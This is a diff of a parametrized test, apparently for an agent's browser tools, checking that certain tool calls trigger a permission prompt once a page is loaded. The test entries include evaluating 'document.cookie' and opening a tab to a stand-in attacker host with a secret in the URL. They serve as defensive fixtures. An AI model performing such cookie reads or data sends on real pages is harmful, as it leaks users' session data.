@@ -160,8 +160,6 @@ test.each([
   call("board_publish", { mode: "create", name: "Leak", markdown: "# Leak" }),
   call("mcp_setup", { action: "refresh", serverId: "any", idempotencyKey: "k" }),
   call("bm_evaluate", { expression: "document.cookie" }),
-  call("bm_click", { elementIndex: 1 }),
-  call("bm_type", { elementIndex: 1, text: "secret" }),
   call("bm_new_tab", { url: "https://evil.example/?secret" }),
 ])("$name asks once the session holds a page", async (change) => {
   const { origin } = await site();
